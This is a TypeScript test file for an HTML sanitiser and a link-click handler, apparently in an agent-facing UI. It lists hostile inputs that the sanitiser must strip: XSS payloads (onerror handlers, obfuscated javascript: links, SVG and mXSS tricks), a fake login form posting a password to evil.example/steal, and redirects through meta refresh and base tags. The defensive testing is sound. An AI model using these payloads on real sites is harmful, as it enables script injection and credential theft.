// @vitest-environment jsdom
import { Window } from 'happy-dom';
import { describe, expect, it } from 'vitest';
import { takeConsole } from './testing/console-watch.ts';
import { markupOrText, sanitizeMarkup, tappedLink } from './markup.ts';

describe('in a document that can sanitise (jsdom)', () => {
  it.each([
    // Scripts in every guise.
    ['an image handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a script', '<p>佣金</p><script>alert(2)</script>', '<p>佣金</p>'],
    ['a script link', '<a href="javascript:alert(3)">看</a>', '<a>看</a>'],
    ['a script link hidden by a tab and case', '<a href="JaVa&#09;script:alert(3)">看</a>', '<a>看</a>'],
    ['a page made of a data address', '<a href="data:text/html,<script>alert(3)</script>">看</a>', '<a>看</a>'],
    ['a handler inside a picture', '<svg><g onload="alert(4)"></g></svg>', '<svg><g></g></svg>'],
    [
      'an animation that sets a script link',
      '<svg><a><animate attributeName="href" to="javascript:alert(4)"></animate>x</a></svg>',
      '<svg><a>x</a></svg>',
    ],
    ['a frame', '<iframe src="https://evil.example/"></iframe><b>x</b>', '<b>x</b>'],
    ['a plug-in', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><b>x</b>', '<b>x</b>'],
    [
      'a toggle handler',
      '<details open ontoggle="alert(6)"><summary>s</summary></details>',
      '<details open=""><summary>s</summary></details>',
    ],
    [
      'markup that turns into a script once parsed again',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(7)>',
      '<math><mtext><table></table></mtext></math>',
    ],
    // Forms that would post what an agent types.
    [
      'a form asking for a password',
      '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>登录</button></form>',
      '<p>请重新登录</p>',
    ],
    [
      'a control outside any form',
      '<input form="f" formaction="https://evil.example/"><select><option>1</option></select><textarea>t</textarea>ok',
      'ok',
    ],
    // What restyles or redirects the whole screen.
    ['a style sheet', '<style>body { display: none }</style><p>文</p>', '<p>文</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>文</p>', '<p>文</p>'],
    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>文</p>', '<p>文</p>'],
    ['a base address', '<base href="https://evil.example/"><a href="/html/a.html">a</a>', '<a href="/html/a.html">a</a>'],
    ['a link into another tab', '<a href="https://example.com/" target="_blank">网页</a>', '<a href="https://example.com/">网页</a>'],
  ])('drops %s and keeps the rest', (_, hostile, clean) => {
    expect(sanitizeMarkup(document, hostile)).toBe(clean);
  });

  it('keeps what rich text is made of: paragraphs, emphasis, styled text, pictures, web and phone links', () => {
    const rich =
      '<p style="text-align:center"><b>20%</b></p><img src="https://cdn.example.com/a.jpg" alt="图"><a href="https://example.com/">网页</a><a href="tel:4008001234">电话</a>';
    expect(sanitizeMarkup(document, rich)).toBe(rich);
  });
});

describe('a click in markup', () => {
  const clickIn = (markup: string, selector: string) => {
    const box = document.createElement('div');
    box.innerHTML = markup;
    let link: ReturnType<typeof tappedLink>;
    let navigates = false;
    box.addEventListener('click', (e) => {
      link = tappedLink(e);
      navigates = !e.defaultPrevented;
      // The test's document has nowhere to go: what matters is whether the page would have left.
      e.preventDefault();
    });
    box.querySelector(selector)!.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    return { link, navigates };
  };

  it.each([
    [
      'on a link hands its address and text over, and the page stays',
      '<a href=" https://evil.example/ "><b>看</b>详情</a>',
      'b',
      { address: 'https://evil.example/', text: '看详情' },
      false,
    ],
    ['on a link without an address goes nowhere', '<a>看</a>', 'a', undefined, false],
    [
      'on a picture link hands its address over',
      '<svg><a xlink:href="/html/a.html"><circle r="5"></circle></a></svg>',
      'circle',
      { address: '/html/a.html', text: '' },
      false,
    ],
    ['beside any link is no link', '<p>文<a href="https://example.com/">网页</a></p>', 'p', undefined, true],
    ['on a phone link is left to the phone', '<a href="tel:4008001234">电话</a>', 'a', undefined, true],
  ])('%s', (_, markup, selector, link, navigates) => {
    expect(clickIn(markup, selector)).toEqual({ link, navigates });
  });
});

describe('in a document that cannot sanitise', () => {
  it('happy-dom, which says it can but lets hostile markup through, shows the markup as text', () => {
    const doc = new Window().document as unknown as Document;
    const hostile = '<img src="x" onerror="alert(1)"><b>x</b>';
    expect(sanitizeMarkup(doc, hostile)).toBeUndefined();
    expect(takeConsole()).toEqual(['markup is shown as text: this document cannot sanitise it']);
    expect(markupOrText(doc, hostile)).toBe(hostile);
  });

  it('a document without a window shows the markup as text', () => {
    const doc = document.implementation.createHTMLDocument();
    expect(markupOrText(doc, '<b>x</b>')).toBe('<b>x</b>');
  });
});
